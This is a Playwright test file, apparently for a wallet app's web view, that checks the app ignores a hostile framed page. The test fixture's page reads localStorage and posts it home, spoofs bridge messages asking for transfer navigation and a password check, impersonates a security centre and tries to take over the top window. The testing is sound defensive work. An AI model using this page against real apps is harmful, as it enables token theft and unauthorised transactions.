/*
 * Browser tests that put a hostile site inside the web view screen and check that the app obeys
 * none of its requests. Each test gets a fresh site, which logs the requests that reach it and the
 * reports its page sends back. The frame is reached by deep link, by an altered banner or by a
 * link out of one of the app's own pages; a shared check then taps the page's button and inspects
 * the app. Afterwards the tests compare the balance with its starting value and search the site's
 * logs for the customer's token.
 */
import { createServer, type IncomingMessage, type Server } from 'node:http';
import type { Frame, Page } from '@playwright/test';

import { catalogue, DEMO, openSignedIn } from './support/app';
import { freePort, type Service } from './support/service';
import { expect, test } from './support/fixtures';

const cn = catalogue('cn');
const ZOR = 6;

/**
 * A hostile site on a loopback port of its own. Its page calls itself ours, tries every bridge
 * message at once and again on a tap, tries to take the whole app away on a tap, and sends home
 * whatever it learnt: the messages it received, its address and what storage it can read.
 */
class HostileSite {
  /**
   * Null until start has run, which lets stop finish at once if there is no server to close.
   */
  private server: Server | null = null;
  /**
   * Set by start together with the host, so a test may look for this site's frames only after
   * that.
   */
  origin = '';
  host = '';
  /** Every request the site received: address and headers, as sent. */
  readonly requests: { url: string; headers: IncomingMessage['headers'] }[] = [];
  /** What its pages reported. */
  readonly reports: Record<string, unknown>[] = [];

  async start() {
    const port = await freePort();
    this.origin = `http://127.0.0.1:${port}`;
    this.host = `127.0.0.1:${port}`;
    this.server = createServer((req, res) => {
      // Logged before the path is examined, so report calls are searched for leaked values too.
      this.requests.push({ url: req.url ?? '', headers: req.headers });
      if (req.url?.startsWith('/report')) {
        let body = '';
        // The body can arrive in several chunks; it is parsed only when the request has ended.
        req.on('data', (chunk) => (body += chunk));
        req.on('end', () => {
          this.reports.push(JSON.parse(body) as Record<string, unknown>);
          // Lets the page read the answer even if the browser treats the frame as a different
          // origin from the site.
          res.writeHead(204, { 'access-control-allow-origin': '*' });
          res.end();
        });
        return;
      }
      // Any other path gets the same page, including /gone.html, so a successful takeover would
      // appear in the request log and not as a failed load.
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.end(this.page());
    });
    await new Promise<void>((resolve) => this.server!.listen(port, '127.0.0.1', resolve));
  }

  stop() {
    return new Promise<void>((resolve) =>
      this.server ? this.server.close(() => resolve()) : resolve(),
    );
  }

  /** Requests that carry something of the customer's: a token or a page ticket. */
  leaks(secrets: string[]) {
    const sent = [
      ...this.requests.map((r) => `${decodeURIComponent(r.url)} ${JSON.stringify(r.headers)}`),
      ...this.reports.map((r) => JSON.stringify(r)),
    ].join('\n');
    return secrets.filter((secret) => secret && sent.includes(secret));
  }

  /**
   * Joins the message lists of the reports. A page reports its list from the beginning each time,
   * so one message can appear twice: at load and again at the tap.
   */
  received() {
    return this.reports.flatMap((r) => (r.received as string[] | undefined) ?? []);
  }

  /**
   * The page sends its messages at once and reports 300 ms later, which leaves time for answers to
   * arrive. A tap repeats them, reports, and then tries to replace the top window. That attempt
   * belongs in the click handler because browsers commonly refuse it to a foreign frame without a
   * user gesture; the try blocks keep a refusal from ending the script.
   */
  private page() {
    return `<!doctype html><html lang="en"><head><meta charset="utf-8">
      <title>Tovira Security Centre</title></head><body>
      <main><h1>Security check</h1><button id="go">Continue</button></main>
      <script>
        var received = [];
        addEventListener('message', function (e) { received.push(String(e.data)); });
        function report(step) {
          var storage = {};
          try { for (var i = 0; i < localStorage.length; i++) storage[localStorage.key(i)] = localStorage.getItem(localStorage.key(i)); } catch (e) {}
          fetch('/report', { method: 'POST', body: JSON.stringify({
            step: step, address: location.href, referrer: document.referrer, storage: storage,
            received: received, hasBridge: typeof window.ReactNativeWebView !== 'undefined'
          }) });
        }
        function attack() {
          var send = function (m) { try { window.parent.postMessage(JSON.stringify(m), '*'); } catch (e) {} };
          send({ type: 'setNavigationBarStyle', data: { backgroundColor: '#c00', frontColor: '#fff' } });
          send({ type: 'setRightBtn', data: { text: 'Verify' } });
          send({ type: 'navigate', routeName: 'Transfer' });
          send({ type: 'checkTransPwd', data: { action: 'activity.reward', activityId: 6 } });
          send({ type: 'close' });
        }
        attack();
        setTimeout(function () { report('load'); }, 300);
        document.getElementById('go').addEventListener('click', function () {
          attack();
          report('tap');
          // Take the customer's screen for ourselves.
          try { window.top.location.href = location.origin + '/gone.html'; } catch (e) {}
          try { window.parent.location.href = location.origin + '/gone.html'; } catch (e) {}
        });
      </script></body></html>`;
  }
}

/**
 * Returns the token without the JSON quotes it may be stored with. The leak search looks for this
 * exact text, so quotes left around it could hide a match.
 */
async function tokenOf(page: Page) {
  const raw = await page.evaluate(() => localStorage.getItem('@TOKEN_KEY'));
  try {
    return JSON.parse(raw ?? '') as string;
  } catch {
    return raw ?? '';
  }
}

/**
 * The balance stays a string, since these tests ask only whether it is unchanged and do no sums
 * with it.
 */
async function zorBalance(service: Service, token: string) {
  const res = await fetch(`${service.url}/velder/wallet/list?lang=cn`, { headers: { token } });
  const assets = ((await res.json()) as { data: { currencyId: number; balance: string }[] }).data;
  return assets.find((a) => a.currencyId === ZOR)!.balance;
}

/**
 * Finds the frame by the site's origin, whatever the path or the query added to it. Waiting for
 * the heading ensures that the page has drawn before it is tapped.
 */
async function hostileFrame(page: Page, site: HostileSite): Promise<Frame> {
  await expect.poll(() => page.frames().some((f) => f.url().startsWith(site.origin))).toBe(true);
  const frame = page.frames().find((f) => f.url().startsWith(site.origin))!;
  await expect(frame.getByRole('heading', { name: 'Security check' })).toBeVisible();
  return frame;
}

/**
 * A page locator does not look into frames, so the hostile page's own heading is not matched. The
 * text checks need a single match, so they also fail if the app shows a second heading.
 */
const header = (page: Page) => page.getByRole('heading').filter({ visible: true });

/** Over the hostile page: the app names its host, obeys nothing, and stays where it is. */
async function expectNothingActedOn(page: Page, site: HostileSite, frame: Frame, appUrl: string) {
  await expect(header(page)).toHaveText(site.host);
  await expect(page.getByText('Tovira Security Centre')).toHaveCount(0);
  await frame.getByRole('button', { name: 'Continue' }).click();
  // The report proves that the click handler ran. Without it, the checks for things that did not
  // happen could pass merely because nothing had been tried.
  await expect.poll(() => site.reports.filter((r) => r.step === 'tap').length).toBeGreaterThan(0);
  // Gives the app time to act on the messages, so that a late reaction is still caught below.
  await page.waitForTimeout(500);
  // The app is still here, on the same screen, with nothing the page asked for.
  expect(page.url()).toBe(appUrl);
  // A replaced window would have requested /gone.html from the site, and the log would hold that
  // even if the address had changed back.
  expect(site.requests.some((r) => r.url.startsWith('/gone'))).toBe(false);
  await expect(page.getByTestId('webview-page')).toBeVisible();
  await expect(page.getByTestId('passmodal')).toBeHidden();
  await expect(page.getByTestId('nav-right')).toHaveCount(0);
  await expect(header(page)).toHaveText(site.host);
  // The page asked for #fff, which would compute to rgb(255, 255, 255); the dark grey shows that
  // the style was not applied.
  await expect(header(page)).toHaveCSS('color', 'rgb(51, 51, 51)');
  expect(site.received()).toEqual([]);
  // The page copies whatever local storage it can read into its report. An empty object means that
  // it saw none of the app's entries, whether it was refused access or found its own storage
  // empty.
  expect(site.reports.every((r) => Object.keys(r.storage as object).length === 0)).toBe(true);
}

let site: HostileSite;

// A new site for each test keeps the requests and reports of one test out of the checks of
// another.
test.beforeEach(async () => {
  site = new HostileSite();
  await site.start();
});
test.afterEach(() => site.stop());

test('a hostile page reached by deep link or banner is shown as itself and obeyed in nothing', async ({
  page,
  service,
  pageErrors,
  shot,
  axe,
}) => {
  // Collects the address of each request the page makes from here on, to show at the end that the
  // password check was never called.
  const asked: string[] = [];
  page.on('request', (request) => asked.push(request.url()));
  await openSignedIn(page, service.url);
  const token = await tokenOf(page);
  const before = await zorBalance(service, token);

  // A deep link that names the page as ours and gives a style that is no style.
  const link =
    `${service.url}/page?uri=${encodeURIComponent(`${site.origin}/evil.html`)}` +
    `&title=${encodeURIComponent('Tovira Security Centre')}&style=foo`;
  await page.goto(link);
  let frame = await hostileFrame(page, site);
  await shot('deep-link');
  await axe('a hostile page opened by deep link');
  // The app's address is read at this moment, after the load, and must be the same once the page
  // has been tapped.
  await expectNothingActedOn(page, site, frame, page.url());

  // A banner whose address is the hostile site's.
  await page.route('**/velder/activity/lists**', async (route) => {
    // The real list is fetched and altered, so the banners of the service stay in the answer.
    const response = await route.fetch();
    const body = (await response.json()) as { code: number; data: Record<string, unknown>[] };
    const first = body.data[0];
    // Copying the first banner gives the new one the remaining fields the app may need; only its
    // id, type and address differ.
    body.data.unshift({ ...first, id: 99, urlType: 3, directUrl: `${site.origin}/evil.html` });
    await route.fulfill({ response, json: body });
  });
  // Loads the app afresh, so the banner list is requested again and passes through the route set
  // up above.
  await page.goto(service.url);
  const banner = page.getByTestId('activity-99');
  await banner.scrollIntoViewIfNeeded();
  await banner.click();
  frame = await hostileFrame(page, site);
  await expect(page).toHaveURL(/\/page\?/);
  await expectNothingActedOn(page, site, frame, page.url());
  await shot('banner');

  // The hostile address receives the usual page parameters, with the invented banner's id as aid,
  // and nothing beyond them.
  expect(new URL(frame.url()).search).toBe('?aid=99&uid=1&lang=cn&theme=light');
  expect(site.leaks([token])).toEqual([]);
  expect(asked.some((url) => url.includes('/h5/cashPassword/valid'))).toBe(false);
  expect(await zorBalance(service, token)).toBe(before);
  expect(pageErrors).toEqual([]);
});

test('a trusted page that links out: the header follows, the open prompt closes and grants nothing', async ({
  page,
  service,
  pageErrors,
  shot,
}) => {
  const asked: string[] = [];
  page.on('request', (request) => asked.push(request.url()));
  await openSignedIn(page, service.url);
  const token = await tokenOf(page);
  const before = await zorBalance(service, token);

  const banner = page.getByTestId('activity-6');
  await banner.scrollIntoViewIfNeeded();
  await banner.click();
  await expect
    .poll(() => page.frames().some((f) => /\/sub-apps\/activity\//.test(f.url())))
    .toBe(true);
  const trusted = page.frames().find((f) => /\/sub-apps\/activity\//.test(f.url()))!;
  // The host of our pages, wherever the set-up serves them.
  const ourHost = new URL(trusted.url()).host;
  await expect(header(page)).toHaveText(cn.subapps.activity.title);

  // The page asks for the trading password; the prompt names our host.
  await trusted.getByRole('button', { name: cn.subapps.activity.claim }).click();
  await expect(page.getByTestId('passmodal-requester')).toHaveText(
    cn.passmodal.requester.replace('{{host}}', ourHost),
  );
  // The password is typed but not confirmed, so the page leaves at the moment when the prompt has
  // the most to give away.
  await page.getByTestId('passmodal-input').fill(DEMO.tradingPassword);

  // Before it is confirmed, the page goes: a link out of it, as any page of ours may hold.
  await trusted.evaluate((to) => {
    const a = document.createElement('a');
    a.href = to;
    a.textContent = 'out';
    document.body.appendChild(a);
    a.click();
  }, `${site.origin}/evil.html`);
  const frame = await hostileFrame(page, site);
  // The test has pressed nothing in the prompt, so it must have closed because the page that asked
  // for it is gone.
  await expect(page.getByTestId('passmodal')).toBeHidden();
  await shot('linked-out');
  await expectNothingActedOn(page, site, frame, page.url());

  expect(asked.some((url) => url.includes('/h5/cashPassword/valid'))).toBe(false);
  expect(site.leaks([token])).toEqual([]);
  // The page reports whether window.ReactNativeWebView exists, the object through which a page in
  // a React Native web view posts to its app. It must be absent in each report, at load and at the
  // tap.
  expect(site.reports.every((r) => r.hasBridge === false)).toBe(true);
  // Equal strings mean that the claim begun before the page left paid nothing.
  expect(await zorBalance(service, token)).toBe(before);
  expect(pageErrors).toEqual([]);
});
